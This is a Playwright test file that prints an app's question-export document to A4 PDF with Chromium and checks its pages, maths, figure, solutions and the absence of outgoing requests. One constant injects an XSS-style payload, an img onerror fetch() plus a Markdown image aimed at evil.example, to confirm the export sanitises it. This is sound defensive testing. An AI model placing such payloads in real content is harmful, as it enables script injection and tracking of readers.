/**
 * The question-export document printed by Chromium. The document is built
 * under Node by the app's own assembly (Markdown, KaTeX, sections, frame)
 * from the demo paper's questions with their maths and a figure, given the
 * page margins the web build's print adds, and printed with Chromium's own
 * PDF output. The PDF's pages are drawn to PNG with pdftoppm and read back
 * with pdftotext. No request may leave the page while it renders.
 */
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, readdirSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';

import { expect, test } from '@playwright/test';
import { DEMO_PAPERS } from '../fixtures/demoPapers';
import { renderPagePhoto } from '../fixtures/pagePhoto';
import { withPageMargins } from '../../src/platform/files/printMargins';
import { assembleQuestionExportHtml, type QuestionExportEntry } from '../../src/practice/export/questionExportDocument';
import { PAGE_MARGIN_POINTS } from '../../src/practice/document/printPage';
import { EXPORT_KATEX_CSS } from '../../src/ui/markdown/katexCss.generated';
import { provideHtmlMarkdown } from '../../src/ui/markdown/markdownKitLoader';
import { renderMarkdownToHtml } from '../../src/ui/markdown/renderMarkdownToHtml';

// The document is built here in Node, without the app's bundles.
provideHtmlMarkdown({ renderMarkdownToHtml, EXPORT_KATEX_CSS });

const paper = DEMO_PAPERS[0];
const LOGO = `data:image/svg+xml;base64,${readFileSync(path.join(__dirname, '../../src/assets/logo.svg')).toString('base64')}`;
const HOSTILE = '<img src="http://evil.example/x.png" onerror="fetch(\'http://evil.example/ran\')"> ![追踪](http://evil.example/p.png)';

function exportDocument(): string {
  const figure = `data:image/png;base64,${renderPagePhoto(240, 320, 2, paper.questions.filter((q) => q.page === 2)).toString('base64')}`;
  const entries: QuestionExportEntry[] = paper.questions.map((question) => ({
    id: question.id,
    content: question.id === 'q-mid-6' ? `${question.content}\n\n${HOSTILE}` : question.content,
    figures: question.figure ? [{ id: `${question.id}-figure-1`, dataUri: figure }] : [],
  }));
  const solutions = Object.fromEntries(paper.questions.map((question) => [question.id, question.solution]));
  const { html } = assembleQuestionExportHtml({ entries, solutionsByQuestionId: solutions, logoDataUri: LOGO, printedAt: new Date(2024, 2, 5) });
  return withPageMargins(html, { top: PAGE_MARGIN_POINTS, bottom: PAGE_MARGIN_POINTS, left: 0, right: 0 });
}

function pdfText(file: string, page?: number): string {
  const range = page === undefined ? [] : ['-f', String(page), '-l', String(page)];
  // Layout mode spaces words out; compare without any white space.
  return execFileSync('pdftotext', [...range, '-layout', file, '-'], { encoding: 'utf8' }).replace(/\s+/g, '');
}

test('the export document prints to A4 pages with its questions, maths, figure and solutions', async ({ page }, testInfo) => {
  const leaks: string[] = [];
  page.on('request', (request) => {
    const url = request.url();
    if (!url.startsWith('data:') && !url.startsWith('about:')) leaks.push(url);
  });
  await page.route('**/*', (route) => route.abort());

  await page.setContent(exportDocument(), { waitUntil: 'load' });
  await page.evaluate(() => document.fonts.ready);
  await expect(page.locator('.question')).toHaveCount(paper.questions.length);
  await expect(page.locator('.question-figures img')).toHaveCount(1);
  expect(await page.locator('.katex').count()).toBeGreaterThan(5);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  await page.screenshot({ path: testInfo.outputPath('export-document.png'), fullPage: true });

  const dir = mkdtempSync(path.join(tmpdir(), 'export-pdf-'));
  const pdfFile = path.join(dir, 'kestrel-export.pdf');
  writeFileSync(pdfFile, await page.pdf({ preferCSSPageSize: true, printBackground: true }));
  await testInfo.attach('kestrel-export.pdf', { path: pdfFile, contentType: 'application/pdf' });

  const info = execFileSync('pdfinfo', [pdfFile], { encoding: 'utf8' });
  const pages = Number(/Pages:\s+(\d+)/.exec(info)?.[1]);
  expect(pages).toBeGreaterThanOrEqual(2);
  const [width, height] = (/Page size:\s+([\d.]+) x ([\d.]+) pts/.exec(info) ?? []).slice(1).map(Number);
  expect(width).toBeCloseTo(595.28, 0);
  expect(height).toBeCloseTo(841.89, 0);

  execFileSync('pdftoppm', ['-r', '60', '-png', pdfFile, path.join(dir, 'page')]);
  const images = readdirSync(dir).filter((name) => name.startsWith('page') && name.endsWith('.png')).sort();
  expect(images).toHaveLength(pages);
  for (const image of images) {
    await testInfo.attach(image, { path: path.join(dir, image), contentType: 'image/png' });
    // A blank A4 page at 60 dpi compresses to about 1 KB; printed text and maths make it larger.
    expect(statSync(path.join(dir, image)).size).toBeGreaterThan(2000);
  }

  const all = pdfText(pdfFile);
  for (const text of ['Kestrel青隼学伴', '打印日期: 2024-3-5', '题目1', '题目6', '题目1 解答', '题目6 解答', '追踪', 'onerror']) {
    expect(all).toContain(text.replace(/\s+/g, ''));
  }
  // The solutions start on a page of their own, after the questions.
  const firstSolutionPage = Array.from({ length: pages }, (_, i) => i + 1).find((n) => pdfText(pdfFile, n).includes('题目1解答'));
  expect(firstSolutionPage).toBeGreaterThan(1);
  expect(pdfText(pdfFile, firstSolutionPage)).not.toContain('打印日期');
  expect(leaks).toEqual([]);
});
